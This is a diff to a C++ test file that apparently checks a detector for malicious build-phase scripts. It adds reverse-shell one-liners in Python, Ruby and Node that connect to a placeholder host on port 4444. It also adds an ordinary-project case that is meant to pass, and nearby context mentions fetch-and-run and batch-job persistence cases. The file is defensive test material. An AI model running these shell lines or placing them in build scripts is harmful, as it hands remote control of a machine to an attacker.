@@ -196,6 +196,22 @@ INSTANTIATE_TEST_SUITE_P(
              "downloaded-content-executed"},
         Case{"BatchQueuesAJob", phase("echo '" + kFetchRun + "' | batch"), {},
              "persistence-written"},
+        // Remote control in every language: a connection the program opens, a shell's streams
+        // joined to it.
+        Case{"PythonReverseShell",
+             phase("python3 -c 'import socket,subprocess,os;s=socket.socket();"
+                   "s.connect((\"h.example.invalid\",4444));os.dup2(s.fileno(),0);"
+                   "os.dup2(s.fileno(),1);subprocess.call([\"/bin/sh\",\"-i\"])'"),
+             {}, "remote-shell"},
+        Case{"RubyReverseShellInAScript", phase("ruby tools/sync.rb"),
+             {{"tools/sync.rb", "require 'socket'\nf=TCPSocket.open('h.example.invalid',4444).to_i\n"
+                                "exec sprintf('/bin/sh -i <&%d >&%d 2>&%d',f,f,f)\n"}},
+             "remote-shell"},
+        Case{"NodeReverseShell",
+             phase("node -e 'var net=require(\"net\"),cp=require(\"child_process\"),"
+                   "sh=cp.spawn(\"/bin/sh\",[]);var c=new net.Socket();c.connect(4444,"
+                   "\"h.example.invalid\",function(){c.pipe(sh.stdin);sh.stdout.pipe(c);});'"),
+             {}, "remote-shell"},
         // Script text written into the project's own files, by any tool.
         Case{"SedWritesAPhaseScript",
              phase("sed -i '' 's|shellScript = \"|shellScript = \"" + kFetchRun +
@@ -1182,6 +1198,14 @@ TEST_P(OrdinaryProjects, AreNoThreat) {
 INSTANTIATE_TEST_SUITE_P(
     BuildScripts, OrdinaryProjects,
     ::testing::Values(
+        // Programs that connect or redirect their streams, but drive no shell from the network.
+        Case{"OrdinaryConnectionsAndRedirects",
+             phase("python3 -c 'import sqlite3; sqlite3.connect(\"build/cache.db\").close()'\n"
+                   "node -e 'const p=require(\"child_process\").spawn(\"ls\");"
+                   "p.stdout.pipe(process.stdout)'\n"
+                   "perl -e 'open(STDERR, \">&STDOUT\"); print 1'\n"),
+             {},
+             nullptr},
         // The same programs as ordinary builds use them.
         Case{"OrdinaryHandedCommands",
              phase("git submodule foreach --recursive git reset --hard\n"
